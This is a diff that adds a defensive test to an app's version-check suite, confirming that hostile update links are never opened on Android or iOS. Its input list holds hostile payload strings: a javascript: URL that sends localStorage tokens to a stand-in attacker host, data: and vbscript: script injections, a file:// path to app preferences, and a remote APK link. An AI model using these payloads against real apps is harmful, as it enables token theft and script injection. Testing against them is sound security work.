@@ -132,6 +132,27 @@ describe('version check', () => {
     expect(p.quitted).toBe(false)
   })
 
+  it.each([
+    'javascript:fetch("//evil.example/?t="+localStorage.token)',
+    ' JavaScript:alert(1)',
+    'java\tscript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'vbscript:msgbox(1)',
+    'file:///data/data/app/shared_prefs',
+    'intent://scan#Intent;scheme=zxing;end',
+    '//evil.example/app.apk',
+  ])('a hostile link %j is never opened, on Android nor iOS', async (link) => {
+    for (const osName of ['Android', 'iOS']) {
+      setup({ device: { osName }, installedPackages: ['com.android.browser'] })
+      void checkVersion()
+      await answerVersion(200, { ...offer, url_android: link, url_ios: link })
+      p.answerModal(true)
+      await flush()
+      expect(p.of('external').filter((e) => e.opened)).toEqual([])
+      expect(p.quitted).toBe(false)
+    }
+  })
+
   it('a link that cannot be opened leaves the app running', async () => {
     setup({ canOpenLinks: false })
     void checkVersion()
